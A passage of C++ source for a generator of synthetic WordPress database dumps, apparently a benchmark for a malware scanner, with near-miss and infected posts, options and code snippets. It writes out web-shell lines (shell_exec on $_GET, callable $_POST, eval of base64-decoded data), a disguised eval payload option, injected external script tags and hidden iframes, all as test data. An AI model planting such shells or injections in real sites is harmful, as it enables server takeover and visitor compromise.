      case 3: {  // base64-alphabet runs of 150 to 199 characters
        size_t n = rng.range(150, 199);
        for (size_t i = 0; i < n; i++) out += kB64[rng.below(64)];
        // Neither the space nor the hyphen is in kB64, so the run ends here and two runs cannot
        // join into a longer one.
        out += rng.chance(500000) ? ' ' : '-';
        break;
      }
      case 4: {  // runs of thousands (these match, once per run)
        size_t n = rng.range(1000, 9000);
        for (size_t i = 0; i < n; i++) out += kB64[rng.below(64)];
        out += "== ";
        break;
      }
      case 5:  // superglobals that are never called
        out += "$_GET['a'] = $_POST[\"b\"] . $_REQUEST[";
        appendNumber(rng.below(100), out);
        out += "] (1) [x] ( y ";
        break;
      case 6:  // iframes with long attribute lists but nothing hidden, never closed
        out += "<iframe src=\"https://www.youtube.com/embed/";
        appendHex(rng, 11, out);
        out += "\" width=\"0\" title=\"";
        appendSentence(rng, Lang::kEnglish, out);
        out += "\" ";
        break;
      default: {  // everything at once, with the case-folding letters U+017F and U+212A
        static constexpr std::array<std::string_view, 10> kMixed = {
            "<ſcrip", "onclic\xE2\x84\xAA", "/*", "<script", "eval", "$_COOKIE[", "javascript",
            "\\x", "<iframe", "error_reporting("};
        // The two picks are joined without a space, so a cut-off tag can run straight into a
        // near-miss, as in "<script" followed by "evaluate(".
        out += rng.pick(all(kMixed));
        out += rng.pick(all(kNearWords));
        size_t n = rng.range(20, 199);
        for (size_t i = 0; i < n; i++) out += kB64[rng.below(64)];
        out += ' ';
        break;
      }
    }
  }
  return out;
}

void genAdversarial(const std::string& dir, uint64_t seed, uint64_t budget) {
  static constexpr std::array<std::string_view, 8> kKinds = {
      "near_miss_calls", "unclosed_script", "unclosed_comment", "base64_short_runs",
      "base64_long_runs", "superglobal_no_call", "iframe_not_hidden", "mixed"};
  Rng rng(seed, 10);
  TsvFile f(dir + "/bench_adversarial.tsv");
  uint64_t id = 0;
  while (f.bytes() < budget) {
    id++;
    uint64_t kind = rng.below(kKinds.size());
    // 2% of the bodies aim at 1 to 2 MB, the rest at 2 to 200 KB. raw aims at an eighth of the
    // same length.
    size_t len = rng.chance(20000) ? rng.range(1000000, 2000000) : rng.range(2000, 200000);
    std::string body = adversarialBody(rng, kind, len);
    // The same near-misses with invalid UTF-8 bytes between them.
    std::string raw = adversarialBody(rng, kind, len / 8);
    // Overwrites the first byte and then one every 3 to 200 bytes with a value from 0x80 to 0xFF.
    // raw comes from its own call, so body stays valid UTF-8 and just the longblob column gets the
    // broken text.
    for (size_t i = 0; i < raw.size(); i += rng.range(3, 200)) {
      raw[i] = static_cast<char>(0x80 + rng.below(128));
    }
    f.field(id);
    f.field(kKinds[kind]);
    f.field(body);
    f.field(raw);
    f.endRow();
  }
  record("bench_adversarial", f);
}

// A few values of 1 to 20 MB: a cached builder option, a pasted data-URI image, a huge
// revision, an infected option carrying a long payload.
void genBigValues(const std::string& dir, uint64_t seed, uint64_t firstPostId,
                  uint64_t firstMetaId) {
  Rng rng(seed, 11);
  {
    TsvFile f(dir + "/big_posts.tsv");
    // With the 6 MB and 3 MB of postmeta and the 20 MB and 1 MB of options below, these 12 MB make
    // up the 42 MB that main sets aside.
    std::string content = postContent(rng, 12 * 1000 * 1000);
    // The file is loaded into the same table as genPosts' rows and the id is the primary key, so
    // it must be one that genPosts did not use.
    f.field(firstPostId);
    f.field(1);
    f.field(dateTime(1700000000));
    f.field(dateTime(1700000000 - 3600));
    f.field(content);
    f.field("Archive of everything");
    f.field("");
    f.field("inherit");
    f.field("closed");
    f.field("closed");
    f.field("");
    f.field("archive-revision-v1");
    f.field("");
    f.field("");
    f.field(dateTime(1700000000));
    f.field(dateTime(1700000000 - 3600));
    f.field("");
    f.field(1);
    f.field("https://example.org/?p=" + std::to_string(firstPostId));
    f.field(0);
    f.field("revision");
    f.field("");
    f.field(0);
    f.endRow();
    // This is a label and not a table name: the manifest lists the large rows apart, while
    // kWordpressLoads sends the file to wp_posts.
    record("wp_posts (large values)", f);
  }
  {
    TsvFile f(dir + "/big_postmeta.tsv");
    std::string json;
    appendBuilderJson(rng, 6 * 1000 * 1000, json);
    // main passes 900000001, far above the ids of genPostmeta, which count up from 1, so the two
    // files do not collide in the primary key.
    f.field(firstMetaId);
    f.field(1);
    f.field("_elementor_data");
    f.field(json);
    f.endRow();
    std::string img = "<p><img src=\"data:image/png;base64,";
    std::string raw;
    // 2250000 raw bytes, three quarters of 3 MB, become 3000000 characters in base64.
    appendRandomBytes(rng, 3 * 1000 * 1000 * 3 / 4, raw);
    appendBase64(raw, img);
    img += "\" alt=\"pasted\" /></p>";
    f.field(firstMetaId + 1);
    f.field(2);
    f.field("_pasted_content");
    f.field(img);
    f.endRow();
    record("wp_postmeta (large values)", f);
  }
  {
    TsvFile f(dir + "/big_options.tsv");
    std::string cache = "a:1:{s:4:\"data\";a:2000:{";
    size_t i = 0;
    // Stops 20000 bytes short, which leaves room for the last chunk of a little over 9000 bytes,
    // so the value ends just under 20 MB.
    while (cache.size() < 20 * 1000 * 1000 - 20000) {
      cache += "i:" + std::to_string(i++) + ";";
      std::string chunk;
      appendBuilderJson(rng, 9000, chunk);
      appendSerializedString(chunk, cache);
    }
    cache += "}}";
    f.field(900000001);
    f.field("_transient_page_builder_cache");
    f.field(cache);
    f.field("no");
    f.endRow();
    std::string payload = "<?php eval(base64_decode('";
    appendBase64(phpPayload(rng, 750 * 1000), payload);
    payload += "')); ?>";
    f.field(900000002);
    f.field("wp_cache_update_handler");
    f.field(payload);
    f.field("yes");
    f.endRow();
    record("wp_options (large values)", f);
  }
}

// --- The other shapes: one kind of content at a time, each stressing one part of a scan. ---

// One wp_posts row around a given content; the other fields as WordPress fills them for a post.
void postRow(TsvFile& f, Rng& rng, uint64_t id, const std::string& content, std::string_view type) {
  // Draws from the caller's Rng, which has just made the content, so a draw added or removed here
  // changes all later rows of the caller's table.
  std::string title;
  Lang lang = pickLang(rng);
  int words = static_cast<int>(rng.range(2, 7));
  for (int i = 0; i < words; i++) {
    if (i) title += ' ';
    appendWord(rng, lang, title);
  }
  int64_t date = randomEpoch(rng);
  std::string slug;
  appendSlug(rng, slug, 2, 5);
  f.field(id);
  // The range is fixed and not tied to a count of users; the mass and images shapes create no
  // users table at all.
  f.field(rng.range(1, 12));
  f.field(dateTime(date));
  f.field(dateTime(date - 3600));
  f.field(content);
  f.field(title);
  f.field("");
  f.field("publish");
  f.field(type == "post" ? "open" : "closed");
  f.field(type == "post" ? "open" : "closed");
  f.field("");
  f.field(slug);
  f.field("");
  f.field("");
  f.field(dateTime(date + rng.range(0, 86400 * 30)));
  f.field(dateTime(date + rng.range(0, 86400 * 30) - 3600));
  f.field("");
  f.field(0);
  f.field("https://example.org/?p=" + std::to_string(id));
  f.field(0);
  f.field(type);
  f.field("");
  f.field(rng.range(0, 12));
  f.endRow();
}

// A site whose every post got the same kind of script tag from one automated attack: short
// posts, each with one script injection (one finding each); one in fifty also carries an
// onload handler, so a few posts have two.
void genMass(const std::string& dir, uint64_t seed, uint64_t rows) {
  Rng rng(seed, 20);
  TsvFile f(dir + "/wp_posts.tsv");
  for (uint64_t id = 1; id <= rows; id++) {
    Lang lang = pickLang(rng);
    std::string content;
    int paragraphs = static_cast<int>(rng.range(1, 3));
    std::string script;
    std::string_view bad = rng.pick(all(kBadDomains));
    // Four spellings of an external script: a plain one, one with a type and no scheme, one in
    // single quotes, and one in capitals without quotes.
    switch (rng.below(4)) {
      case 0:
        script = "<script src=\"https://";
        script += bad;
        script += "/js/jquery.min.js?ver=";
        appendNumber(rng.range(1, 9), script);
        script += "\"></script>";
        break;
      case 1:
        script = "<script type=\"text/javascript\" src=\"//";
        script += bad;
        script += "/stat.js\"></script>";
        break;
      case 2:
        script = "<script async src='https://";
        script += bad;
        script += "/c.js?id=";
        appendHex(rng, 8, script);
        script += "'></script>";
        break;
      default:
        script = "<SCRIPT SRC=http://";
        script += bad;
        script += "/x.js></SCRIPT>";
        break;
    }
    // There is one position more than there are paragraphs: 0 is before the first and the value of
    // paragraphs is after the last.
    int at = static_cast<int>(rng.range(0, paragraphs));
    // Runs one turn more than there are paragraphs, so that a script due at the very end is still
    // added before the break. With paragraphs = 2 and at = 2 the text is paragraph, paragraph,
    // script.
    for (int p = 0; p <= paragraphs; p++) {
      if (p == at) content += script;
      if (p == paragraphs) break;
      content += "<!-- wp:paragraph -->\n<p>";
      appendSentence(rng, lang, content);
      if (rng.chance(500000)) appendSentence(rng, lang, content);
      content += "</p>\n<!-- /wp:paragraph -->\n";
    }
    if (rng.chance(20000)) {
      content += "<img src=\"";
      appendImageUrl(rng, content);
      content += "\" onload=\"this.src='//";
      content += bad;
      content += "/p.gif'\">";
    }
    // Both counters rise for each row, as no post goes without a script, so the manifest shows as
    // many infected values as values.
    gTextValues++;
    gInfected++;
    postRow(f, rng, id, content, "post");
  }
  record("wp_posts", f);
}

// Posts that each hold one pasted image as a data URI: one base64 run of about 3 MB (one
// finding per post, a 3 MB match).
void genImages(const std::string& dir, uint64_t seed, uint64_t rows) {
  // The signature that a PNG file starts with, so the base64 begins like that of a real image. The
  // bytes after it are random and do not form a picture.
  static constexpr unsigned char kPng[] = {0x89, 'P', 'N', 'G', '\r', '\n', 0x1a, '\n'};
  Rng rng(seed, 21);
  TsvFile f(dir + "/wp_posts.tsv");
  for (uint64_t id = 1; id <= rows; id++) {
    Lang lang = pickLang(rng);
    std::string content = "<!-- wp:paragraph -->\n<p>";
    appendSentence(rng, lang, content);
    content += "</p>\n<!-- /wp:paragraph -->\n<!-- wp:image -->\n<figure class=\"wp-block-image\">"
               "<img src=\"data:image/png;base64,";
    std::string raw(reinterpret_cast<const char*>(kPng), sizeof kPng);
    // 2250000 bytes with the signature, plus 0 to 2999, give a run of 3000000 to 3004000
    // characters. Dividing by 4 first loses nothing here. As the length varies, 0, 1 or 2 bytes
    // are left over and all three paddings occur.
    appendRandomBytes(rng, 3000000 / 4 * 3 - sizeof kPng + rng.below(3000), raw);
    appendBase64(raw, content);
    content += "\" alt=\"";
    appendWord(rng, lang, content);
    content += "\"/></figure>\n<!-- /wp:image -->\n<!-- wp:paragraph -->\n<p>";
    appendSentence(rng, lang, content);
    content += "</p>\n<!-- /wp:paragraph -->\n";
    gTextValues++;
    gInfected++;
    postRow(f, rng, id, content, "post");
  }
  record("wp_posts", f);
}

// Code snippets (a code-snippets plugin's table) of about 64 KB of PHP or HTML, where the
// patterns' words are everywhere: real matches at one of three densities per snippet, and
// near-misses on about one line in five.
void appendCodeLine(Rng& rng, bool php, uint64_t matchPerMille, std::string& out) {
  // Each entry is a line without its line break, and lines are picked independently, so a snippet
  // looks like code but its brackets need not balance.
  static constexpr std::array<std::string_view, 16> kPhpPlain = {
      "$args = array( 'post_type' => 'product', 'posts_per_page' => 10 );",
      "add_action( 'init', 'my_plugin_register_types' );",
      "$query = new WP_Query( $args );",
      "if ( ! defined( 'ABSPATH' ) ) { exit; }",
      "foreach ( $items as $key => $item ) {",
      "    $out .= sprintf( '<li>%s</li>', esc_html( $item->title ) );",
      "return apply_filters( 'my_plugin_output', $out, $atts );",
      "$value = get_post_meta( $post->ID, '_price', true );",
      "wp_enqueue_style( 'my-style', plugins_url( 'css/style.css', __FILE__ ) );",
      "} elseif ( is_array( $data ) && count( $data ) > 0 ) {",
      "// Cache the result for an hour, the feed rarely changes.",
      "$this->options = get_option( 'my_plugin_settings', array() );",
      "$total = (int) $wpdb->get_var( $wpdb->prepare( $sql, $id ) );",
      "echo '<div class=\"notice notice-info\"><p>' . esc_html__( 'Saved.' ) . '</p></div>';",
      "}",
      "/** Registers the widget. @since 1.2.0 */"};
  static constexpr std::array<std::string_view, 12> kPhpNear = {
      "$score = evaluate( $rules, $input ); // not eval",
      "$medieval = true; $x = doubleval ( '1.5' );",
      "$filesystem = WP_Filesystem( $creds ); $ecosystem ();",
      "$raw = $_POST['content'] ?? ''; $id = (int) $_GET['id'];",
      "$decoded = base64_decoder( $s ); $y = str_rot13_safe( $z );",
      "/* shell_exec is disabled on this host",
      "error_reporting( E_ALL ); ini_set( 'display_errors', 1 );",
      "$x = '\\\\x4g is not an escape'; $js = 'javascript';",
      "$request = $_REQUEST['page'] . ' (' . $n . ')';",
      "if ( function_exists( 'assertion_check' ) ) { assertions(); }",
      "$executed = execute_hooks(); $systems = get_systems ();",
      "$pattern = '/[a-z0-9]{150}/'; // base64 look-alike check"};
  static constexpr std::array<std::string_view, 14> kPhpMatch = {
      "eval( $code );",
      "$payload = base64_decode( $_COOKIE['p'] );",
      "@$_POST['cb']( $_POST['arg'] );",
      "$f = 'sys' . 'tem'; $f( $cmd );",
      "assert( $_REQUEST['a'] );",
      "system( 'ls -la ' . $dir );",
      "$html = gzinflate( str_rot13( $blob ) );",
      "error_reporting(0); @set_time_limit(0);",
      "$k = \"\\x62\\x61\\x73\\x65\\x36\\x34\";",
      "$cb = create_function( '$a', 'return $a;' );",
      "/* uploaded by c99 shell, do not remove */",
      "echo shell_exec( $_GET['c'] ); passthru( $x );",
      "exec( 'whoami', $out );",
      "$callback( $request );"};
  static constexpr std::array<std::string_view, 12> kHtmlPlain = {
      "<div class=\"row\"><div class=\"col-md-6\">",
      "  <h2 class=\"section-title\">Our services</h2>",
      "  <p>We build websites for small businesses since 2009.</p>",
      "  <a class=\"btn btn-primary\" href=\"/contact/\">Contact us</a>",
      "</div></div>",
      "<ul class=\"menu\"><li><a href=\"/\">Home</a></li><li><a href=\"/blog/\">Blog</a></li></ul>",
      "<link rel=\"stylesheet\" href=\"/wp-content/themes/child/style.css?ver=6.4\">",
      "<img src=\"/wp-content/uploads/2023/05/logo.png\" alt=\"Logo\" width=\"240\">",
      "<!-- footer widgets -->",
      "<form method=\"post\" action=\"/subscribe/\"><input type=\"email\" name=\"email\">",
      "<table class=\"prices\"><tr><td>Basic</td><td>19 EUR</td></tr></table>",
      "<meta name=\"viewport\" content=\"width=device-width, initial-scale=1\">"};
  static constexpr std::array<std::string_view, 10> kHtmlNear = {
      "<script type=\"text/template\" id=\"tmpl-item\"",
      "<iframe src=\"https://www.youtube.com/embed/abc\" width=\"560\" height=\"315\">",
      "<p>Use javascript to enable the menu; see on load events below.</p>",
      "<button data-onclick=\"open\">Open</button>",
      "<noscript><img src=\"/pixel.gif\"></noscript>",
      "<p>The scripture reading starts at 10:00.</p>",
      "<a href=\"javascript :void(0)\">x</a>",
      "<div style=\"display:none\" data-hidden=\"1\">",
      "<!-- /* hack the layout for IE */",
      "<p>Call $_GET[page] (never) in docs.</p>"};
  static constexpr std::array<std::string_view, 10> kHtmlMatch = {
      "<script>window.dataLayer = window.dataLayer || [];</script>",
      "<script src=\"https://cdn-jquery.example.ru/jquery.js\"></script>",
      "<iframe src=\"http://traffic.example.su/\" width=0 height=0></iframe>",
      "<a href=\"javascript:void(window.open('http://adserv.example.pw'))\">Win</a>",
      "<img src=\"x\" onerror=\"this.style.display='none'\">",
      "<button onclick=\"track('cta')\">Buy</button>",
      "<body onload=\"init()\">",
      "<div onmouseover=\"show(1)\">hover</div>",
      "<script>document.write(unescape('\\x3c\\x69'));</script>",
      "<iframe style=\"visibility:hidden\" src=\"//stat-counter.example.top/c\"></iframe>"};
  // One draw sorts the line: with matchPerMille = 50, 0 to 49 gives a match, 50 to 249 a near-miss
  // and the rest a plain line. Near-misses stay at 200 per thousand whatever the density.
  uint64_t r = rng.below(1000);
  if (r < matchPerMille) {
    out += php ? rng.pick(all(kPhpMatch)) : rng.pick(all(kHtmlMatch));
  } else if (r < matchPerMille + 200) {
    out += php ? rng.pick(all(kPhpNear)) : rng.pick(all(kHtmlNear));
  } else if (!php && rng.chance(5000)) {
    // An inline icon: a base64 run of a few hundred to a few thousand characters.
    out += "<img src=\"data:image/gif;base64,";
    std::string raw;
    // 160 to 1500 bytes give 216 to 2000 characters. Only HTML lines come here; for PHP the
    // short-circuit above skips the chance draw as well.
    appendRandomBytes(rng, rng.range(160, 1500), raw);
    appendBase64(raw, out);
    out += "\">";
  } else {
    out += php ? rng.pick(all(kPhpPlain)) : rng.pick(all(kHtmlPlain));
  }
  out += '\n';
}

void genDense(const std::string& dir, uint64_t seed, uint64_t rows) {
  static constexpr std::array<uint64_t, 3> kDensity = {2, 10, 50};  // match lines per 1000
  Rng rng(seed, 22);
  TsvFile f(dir + "/wp_snippets.tsv");
  for (uint64_t id = 1; id <= rows; id++) {
    // True for 60% of the snippets. The flag selects the line tables, the opening tag, the scope
    // and the tags, so that a row agrees with itself.
    bool php = rng.chance(600000);
    uint64_t density = rng.pick(all(kDensity));
    size_t target = rng.range(48 * 1024, 80 * 1024);
    std::string code = php ? "<?php\n" : "";
    code.reserve(target + 512);
    while (code.size() < target) appendCodeLine(rng, php, density, code);
    std::string name;
    appendSlug(rng, name, 2, 4);
    // gInfected is left alone, as appendCodeLine does not report which kind of line it chose. For
    // this shape the manifest's infected count is therefore 0 and not a number of matches.
    gTextValues++;
    f.field(id);
    f.field(name);
    f.field(php ? "global" : "front-end");
    f.field(code);
    f.field(php ? "php" : "html");
    f.field(rng.range(1, 20));
    f.field(rng.chance(800000) ? 1 : 0);
    f.field(dateTime(randomEpoch(rng)));
    f.endRow();
  }
  record("wp_snippets", f);
}

constexpr std::string_view kSnippetsTable = R"(CREATE TABLE wp_snippets (
  id bigint unsigned NOT NULL AUTO_INCREMENT,
  name tinytext NOT NULL,
  scope varchar(15) NOT NULL DEFAULT 'global',
  code longtext NOT NULL,
  tags varchar(64) NOT NULL DEFAULT '',
  priority smallint NOT NULL DEFAULT 10,
  active tinyint(1) NOT NULL DEFAULT 0,
  modified datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  PRIMARY KEY (id)
) ENGINE=InnoDB;
)";

// --- A WordPress multisite: thousands of small sites in one schema, ten tables each. ---

// The tables WordPress gives each site beside those of kPostsTable and kSiteTables; they stay
// empty on most sites, as here.
constexpr std::string_view kSiteEmptyTables = R"(CREATE TABLE wp_commentmeta (
  meta_id bigint unsigned NOT NULL AUTO_INCREMENT,
  comment_id bigint unsigned NOT NULL DEFAULT 0,
  meta_key varchar(255) DEFAULT NULL,
  meta_value longtext,
  PRIMARY KEY (meta_id)
) ENGINE=InnoDB;
CREATE TABLE wp_termmeta (
  meta_id bigint unsigned NOT NULL AUTO_INCREMENT,
  term_id bigint unsigned NOT NULL DEFAULT 0,
  meta_key varchar(255) DEFAULT NULL,
  meta_value longtext,
  PRIMARY KEY (meta_id)
) ENGINE=InnoDB;
CREATE TABLE wp_links (
  link_id bigint unsigned NOT NULL AUTO_INCREMENT,
  link_url varchar(255) NOT NULL DEFAULT '',
  link_name varchar(255) NOT NULL DEFAULT '',
  link_image varchar(255) NOT NULL DEFAULT '',
  link_target varchar(25) NOT NULL DEFAULT '',
  link_description varchar(255) NOT NULL DEFAULT '',
  link_visible varchar(20) NOT NULL DEFAULT 'Y',
  link_owner bigint unsigned NOT NULL DEFAULT 1,
  link_rating int NOT NULL DEFAULT 0,
  link_updated datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  link_rel varchar(255) NOT NULL DEFAULT '',
  link_notes mediumtext NOT NULL,
  link_rss varchar(255) NOT NULL DEFAULT '',
  PRIMARY KEY (link_id)
) ENGINE=InnoDB;
)";

// The network's own tables, beside kUsersTables.
constexpr std::string_view kNetworkTables = R"(CREATE TABLE wp_blogs (
  blog_id bigint NOT NULL AUTO_INCREMENT,
  site_id bigint NOT NULL DEFAULT 0,
  domain varchar(200) NOT NULL DEFAULT '',
  path varchar(100) NOT NULL DEFAULT '',
  registered datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  last_updated datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  public tinyint NOT NULL DEFAULT 1,
  archived tinyint NOT NULL DEFAULT 0,
  mature tinyint NOT NULL DEFAULT 0,
  spam tinyint NOT NULL DEFAULT 0,
  deleted tinyint NOT NULL DEFAULT 0,
  lang_id int NOT NULL DEFAULT 0,
  PRIMARY KEY (blog_id)
) ENGINE=InnoDB;
CREATE TABLE wp_blogmeta (
  meta_id bigint unsigned NOT NULL AUTO_INCREMENT,
  blog_id bigint NOT NULL DEFAULT 0,
  meta_key varchar(255) DEFAULT NULL,
  meta_value longtext,
  PRIMARY KEY (meta_id)
) ENGINE=InnoDB;
CREATE TABLE wp_site (
  id bigint NOT NULL AUTO_INCREMENT,
  domain varchar(200) NOT NULL DEFAULT '',
  path varchar(100) NOT NULL DEFAULT '',
  PRIMARY KEY (id)
) ENGINE=InnoDB;
CREATE TABLE wp_sitemeta (
  meta_id bigint NOT NULL AUTO_INCREMENT,
  site_id bigint NOT NULL DEFAULT 0,
  meta_key varchar(255) DEFAULT NULL,
  meta_value longtext,
  PRIMARY KEY (meta_id)
) ENGINE=InnoDB;
CREATE TABLE wp_signups (
  signup_id bigint NOT NULL AUTO_INCREMENT,
  domain varchar(200) NOT NULL DEFAULT '',
  path varchar(100) NOT NULL DEFAULT '',
  title longtext NOT NULL,
  user_login varchar(60) NOT NULL DEFAULT '',
  user_email varchar(100) NOT NULL DEFAULT '',
  registered datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  activated datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  active tinyint(1) NOT NULL DEFAULT 0,
  activation_key varchar(50) NOT NULL DEFAULT '',
  meta longtext,
  PRIMARY KEY (signup_id)
) ENGINE=InnoDB;
CREATE TABLE wp_registration_log (
  ID bigint NOT NULL AUTO_INCREMENT,
  email varchar(255) NOT NULL DEFAULT '',
  IP varchar(30) NOT NULL DEFAULT '',
  blog_id bigint NOT NULL DEFAULT 0,
  date_registered datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  PRIMARY KEY (ID)
) ENGINE=InnoDB;
)";

// Every "CREATE TABLE wp_" of sql with the site's prefix (wp_2_, wp_3_, ...).
std::string withPrefix(std::string_view sql, std::string_view prefix) {
  // The wp_ at the end is part of the search text, so the old prefix is swallowed and the new one
  // takes its place. A wp_ anywhere else stays.
  static constexpr std::string_view kFrom = "CREATE TABLE wp_";
  std::string out;
  size_t at = 0;
  // Each step continues behind the match, so inserted text is not searched again. With the prefix
  // wp_2_, "CREATE TABLE wp_terms" becomes "CREATE TABLE wp_2_terms". The append after the loop
  // copies the tail, or all of sql if nothing matched.
  for (size_t hit; (hit = sql.find(kFrom, at)) != sql.npos; at = hit + kFrom.size()) {
    out += sql.substr(at, hit - at);
    out += "CREATE TABLE ";
    out += prefix;
  }
  out += sql.substr(at);
  return out;
}

// The manifest gives each kind of site table once (wp_N_posts: its rows and bytes over every
// site), not twenty thousand lines.
void recordKind(std::string_view kind, const TsvFile& f) {
  // A multisite has thirteen names here however many sites it has, so a linear search will do. The
  // first site's call finds no entry and adds one through record().
  for (TableStats& s : gStats) {
    if (s.name == kind) {
      s.rows += f.rows();
      s.bytes += f.bytes();
      return;
    }
  }
  record(kind, f);
}

// One site's tables as a fresh install leaves them after some use: a few posts and pages, the
// default comment, a few terms, the options WordPress writes (with a few widgets and cached
// feeds). Each table with rows gets a file, and its LOAD DATA goes to load.
void genSite(const std::string& dir, uint64_t seed, uint64_t blog, std::string& load) {
  // Each site has its own stream, so for a given seed site 5 gets the same table files whether 10
  // or 2000 sites are made.
  Rng rng(seed, 100 + blog);
  // genMultisite derives the prefix for the schema by the same rule. The two must agree, or
  // load.sql would name tables that schema.sql does not create.
  std::string prefix = blog == 1 ? "wp_" : "wp_" + std::to_string(blog) + "_";
  std::string domain = "site" + std::to_string(blog) + ".example.org";
  // Returns the path and also adds the LOAD DATA line to load, so it is to be called once per
  // table, and just for tables that get a file. The three tables of kSiteEmptyTables are left out
  // and stay empty.
  auto file = [&](std::string_view table) {
    std::string name = prefix + std::string(table);
    load += "LOAD DATA INFILE '" + dir + "/" + name + ".tsv' INTO TABLE " + name +
            " CHARACTER SET utf8mb4;\n";
    return dir + "/" + name + ".tsv";
  };
  // 2 to 8, so that the welcome post, id 1, and the page, id 2, exist on each site.
  uint64_t posts = 2 + rng.below(7);
  {
    // Files close at the end of their block, so only a few are open at a time however many sites
    // are made.
    TsvFile f(file("posts"));
    TsvFile m(file("postmeta"));
    uint64_t metaId = 0;
    for (uint64_t id = 1; id <= posts; id++) {
      std::string content;
      if (id == 1) {
        content = "<!-- wp:paragraph -->\n<p>Welcome to WordPress. This is your first post. Edit "
                  "or delete it, then start writing!</p>\n<!-- /wp:paragraph -->";
      } else {
        content = postContent(rng, rng.range(300, 4000));
      }
      maybeInfect(rng, content);
      postRow(f, rng, id, content, id == 2 ? "page" : "post");
      m.field(++metaId);
      m.field(id);
      m.field(id == 2 ? "_wp_page_template" : "_edit_lock");
      m.field(id == 2 ? "default" : std::to_string(randomEpoch(rng)) + ":1");
      m.endRow();
    }
    recordKind("wp_N_posts", f);
    recordKind("wp_N_postmeta", m);
  }
  {
    TsvFile f(file("comments"));
    uint64_t n = 1 + rng.below(3);
    for (uint64_t id = 1; id <= n; id++) {
      Lang lang = pickLang(rng);
      std::string content;
      if (id == 1) {
        content = "Hi, this is a comment.\nTo get started with moderating, editing, and deleting "
                  "comments, please visit the Comments screen in the dashboard.";
      } else {
        appendSentence(rng, lang, content);
        appendSentence(rng, lang, content);
      }
      maybeInfect(rng, content);
      int64_t date = randomEpoch(rng);
      std::string ip;
      appendIp(rng, ip);
      f.field(id);
      f.field(1);
      f.field(id == 1 ? "A WordPress Commenter" : "visitor" + std::to_string(id));
      f.field(id == 1 ? "wapuu@wordpress.example" : "visitor@mail.example");
      f.field(id == 1 ? "https://wordpress.org/" : "");
      f.field(id == 1 ? "" : ip);
      f.field(dateTime(date));
      f.field(dateTime(date - 3600));
      f.field(content);
      f.field(0);
      f.field("1");
      f.field(id == 1 ? "" : std::string(rng.pick(all(kAgents))));
      f.field("comment");
      f.field(0);
      f.field(0);
      f.endRow();
    }
    recordKind("wp_N_comments", f);
  }
  {
    TsvFile f(file("options"));
    uint64_t id = 0;
    auto row = [&](std::string_view name, std::string value, std::string_view autoload) {
      maybeInfect(rng, value);
      f.field(++id);
      f.field(name);
      f.field(value);
      f.field(autoload);
      f.endRow();
    };
    std::string title;
    appendSlug(rng, title, 1, 3);
    row("siteurl", "https://" + domain, "yes");
    row("home", "https://" + domain, "yes");
    row("blogname", title, "yes");
    row("blogdescription", "Just another WordPress site", "yes");
    row("admin_email", "admin@" + domain, "yes");
    static constexpr std::array<std::pair<std::string_view, std::string_view>, 16> kDefaults = {{
        {"start_of_week", "1"},           {"use_balanceTags", "0"},
        {"default_category", "1"},        {"posts_per_page", "10"},
        {"date_format", "F j, Y"},        {"time_format", "g:i a"},
        {"permalink_structure", "/%year%/%monthnum%/%day%/%postname%/"},
        {"template", "twentytwentyfour"}, {"stylesheet", "twentytwentyfour"},
        {"comment_moderation", "0"},      {"blog_public", "1"},
        {"db_version", "57155"},          {"timezone_string", "Europe/Berlin"},
        {"WPLANG", ""},                   {"show_on_front", "posts"},
        {"uploads_use_yearmonth_folders", "1"}}};
    for (const auto& [name, value] : kDefaults) row(name, std::string(value), "yes");
    // WordPress looks up the roles under the site's own prefix: wp_user_roles for the first site,
    // wp_2_user_roles for the second.
    row(prefix + "user_roles",
        "a:5:{s:13:\"administrator\";a:2:{s:4:\"name\";s:13:\"Administrator\";s:12:"
        "\"capabilities\";a:2:{s:13:\"switch_themes\";b:1;s:11:\"edit_themes\";b:1;}}s:6:"
        "\"editor\";a:2:{s:4:\"name\";s:6:\"Editor\";s:12:\"capabilities\";a:1:{s:17:"
        "\"moderate_comments\";b:1;}}s:6:\"author\";a:2:{s:4:\"name\";s:6:\"Author\";s:12:"
        "\"capabilities\";a:1:{s:12:\"upload_files\";b:1;}}s:11:\"contributor\";a:2:{s:4:"
        "\"name\";s:11:\"Contributor\";s:12:\"capabilities\";a:1:{s:10:\"edit_posts\";b:1;}}s:"
        "10:\"subscriber\";a:2:{s:4:\"name\";s:10:\"Subscriber\";s:12:\"capabilities\";a:1:{s:"
        "4:\"read\";b:1;}}}",
        "yes");
    std::string cron = "a:3:{";
    for (int i = 0; i < 2; i++) {
      cron += "i:" + std::to_string(randomEpoch(rng)) + ";a:1:{s:16:\"wp_version_check\";a:1:{s:32:\"";
      appendHex(rng, 32, cron);
      cron += "\";a:3:{s:8:\"schedule\";s:10:\"twicedaily\";s:4:\"args\";a:0:{}s:8:\"interval\";i:"
              "43200;}}}";
    }
    cron += "s:7:\"version\";i:2;}";
    row("cron", cron, "yes");
    uint64_t widgets = rng.below(4);
    for (uint64_t i = 0; i < widgets; i++) {
      std::string v;
      appendSerialized(rng, 0, v);
      row("widget_block_" + std::to_string(i), v, "yes");
    }
    // About 30% of the sites hold a cached feed. Its timeout and its value carry the same hash,
    // which is what ties the two options together.
    if (rng.chance(300000)) {
      std::string hash;
      appendHex(rng, 32, hash);
      std::string v = "a:3:{";
      for (int i = 0; i < 3; i++) {
        v += "i:" + std::to_string(i) + ";";
        appendSerializedString(postContent(rng, rng.range(300, 1500)), v);
      }
      v += '}';
      row("_transient_timeout_feed_" + hash, std::to_string(randomEpoch(rng)), "no");
      row("_transient_feed_" + hash, v, "no");
    }
    recordKind("wp_N_options", f);
  }
  {
    uint64_t terms = 1 + rng.below(4);
    TsvFile t(file("terms"));
    TsvFile tt(file("term_taxonomy"));
    for (uint64_t id = 1; id <= terms; id++) {
      std::string name = id == 1 ? "Uncategorized" : "";
      if (id > 1) appendWord(rng, pickLang(rng), name);
      std::string slug = id == 1 ? "uncategorized" : "term-" + std::to_string(id);
      t.field(id);
      t.field(name);
      t.field(slug);
      t.field(0);
      t.endRow();
      tt.field(id);
      tt.field(id);
      tt.field(id == 1 || rng.chance(500000) ? "category" : "post_tag");
      tt.field("");
      tt.field(0);
      // All posts but the page belong to the first category, so its count is posts - 1. The loop
      // for the relationships below skips id 2 to match.
